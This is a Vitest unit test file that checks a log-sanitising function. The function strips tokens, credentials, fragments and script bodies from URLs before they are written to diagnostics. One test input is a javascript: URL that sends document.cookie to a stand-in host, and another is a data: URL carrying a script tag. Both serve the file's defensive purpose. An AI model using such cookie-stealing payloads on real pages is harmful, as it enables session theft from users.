import { describe, expect, it } from 'vitest';
import { addressForLog } from './log';

describe('addresses in diagnostics lines', () => {
  it.each([
    ['https://h5.example/a/b?token=t1#frag', 'https://h5.example/a/b'],
    ['http://u:p@127.0.0.1:5184/bridge/lab.html', 'http://127.0.0.1:5184/bridge/lab.html'],
    ['taobao://s.click.taobao.example/t?e=123&pid=9', 'taobao://s.click.taobao.example/t'],
    ['javascript:fetch("//x.example/?"+document.cookie)', 'javascript:'],
    ['JavaScript:alert(1)', 'javascript:'],
    ['data:text/html,<script>parent.postMessage(1)</script>', 'data:'],
    ['blob:https://h5.example/1f0a', 'blob:'],
    ['about:blank', 'about:blank'],
    ['alipay:pay?order=1', 'alipay:'],
    ['mailto:someone@example.com', 'mailto:'],
    ['/relative/path?token=t', '/relative/path'],
    ['user:pw@host/path?x=1', 'user:'],
    ['not an address?token=t', 'not an address'],
  ])('%s → %s', (url, shown) => {
    expect(addressForLog(url)).toBe(shown);
  });
});
